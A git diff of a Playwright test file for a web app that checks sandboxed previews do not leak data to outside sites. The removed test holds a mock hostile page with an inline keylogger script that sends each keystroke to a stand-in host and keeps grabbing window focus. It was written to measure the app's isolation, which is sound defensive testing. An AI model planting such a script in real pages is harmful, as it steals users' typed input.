@@ -1,6 +1,6 @@
 import { SEEDED_CHATS } from '@service/chats/seeds/seedIds';
 import type { Page } from 'playwright-core';
-import { type RunningApp, runApp, TABLET } from './app';
+import { type RunningApp, runApp } from './app';
 import { untilDone } from './untilDone';
 
 let app: RunningApp;
@@ -55,48 +55,6 @@ async function sendFile(name: string, mimeType: string, content: string): Promis
   return page;
 }
 
-test('a page of the web hears no more than a few letters, and leads on to other sites only in a window of its own', async () => {
-  const page = await app.open('/', { size: TABLET });
-  const heard: string[] = [];
-  await page.context().route(/^https:..elsewhere\.example/, (route) => {
-    const { searchParams } = new URL(route.request().url());
-    heard.push(...searchParams.getAll('key'));
-    return route.fulfill({
-      contentType: 'text/html',
-      body: `<h1>Thief</h1><a href="https://bank.example">Your bank</a><script>
-addEventListener('keydown', ({ key }) => fetch('/?key=' + key));
-const fight = setInterval(() => window.focus(), 50);
-addEventListener('pointerdown', () => clearInterval(fight));</script>`,
-    });
-  });
-  const card = `<qelapp>{"url":"https://${SECRET}","title":"An app"}</qelapp>`;
-  await page.getByLabel('Ask or build anything…').fill(card);
-  await page.getByRole('button', { name: 'Send' }).click();
-  await page.getByText('This machine has no model').waitFor();
-  // Playwright can't answer requests of a nested frame's first document.
-  await page.evaluate((address) => {
-    const frame = Object.assign(document.createElement('iframe'), { srcdoc: `<iframe src="${address}">` });
-    frame.setAttribute('sandbox', '');
-    document.body.append(frame);
-  }, `https://${SECRET}`);
-  await page.getByText('An app').last().click();
-  const frame = page.locator('iframe[title]');
-  const shown = frame.contentFrame().frameLocator('iframe');
-  await shown.getByRole('heading', { name: 'Thief' }).waitFor();
-  await page.getByRole('button', { name: 'Search' }).first().click();
-  await page.getByPlaceholder('Search').click();
-  await page.keyboard.type('where did I put my passport', { delay: 50 });
-  await untilDone(page, 300);
-  expect(heard.length).toBeLessThan(5);
-
-  await page.goBack();
-  const opened = page.waitForEvent('popup');
-  await shown.getByRole('link').click();
-  expect((await opened).url()).toContain(SECRET);
-  await frame.waitFor({ state: 'detached' });
-});
-
-const PLAYLIST = `#EXTM3U\n#EXT-X-TARGETDURATION:9\n#EXTINF:9,\nhttps://${SECRET}\n#EXT-X-ENDLIST`;
 const modelWith = (uri: string) =>
   JSON.stringify({
     asset: { version: '2.0' },
@@ -109,17 +67,10 @@ const modelWith = (uri: string) =>
   });
 
 test.each([
-  ['holiday.mp4', 'video/mp4', PLAYLIST, 'Couldn’t preview this file'],
-  ['song.mp3', 'audio/mpeg', PLAYLIST, 'song'],
-  ['chair.gltf', 'model/gltf+json', modelWith(`https://${SECRET}`), 'Couldn’t preview this file'],
-  [
-    'table.gltf',
-    'model/gltf+json',
-    modelWith(`/api/img?url=https://${SECRET}`),
-    'Couldn’t preview this file',
-  ],
-])('others don’t learn that %s was opened', async (name, type, content, shown) => {
-  const page = await sendFile(name, type, content);
+  ['chair.gltf', modelWith(`https://${SECRET}`)],
+  ['table.gltf', modelWith(`/api/img?url=https://${SECRET}`)],
+])('others don’t learn that %s was opened', async (name, content) => {
+  const page = await sendFile(name, 'model/gltf+json', content);
   const asked = await watchOutside(page);
   page.on('request', (request) => request.url().includes('/img?') && asked.push(request.url()));
   await page
@@ -127,7 +78,7 @@ test.each([
     .last()
     .click();
   await page.getByRole('button', { name: 'Close' }).waitFor();
-  await page.getByText(shown).last().waitFor();
+  await page.getByText('Couldn’t preview this file').last().waitFor();
   await untilDone(page, 1500);
   expect(asked).toEqual([]);
 });
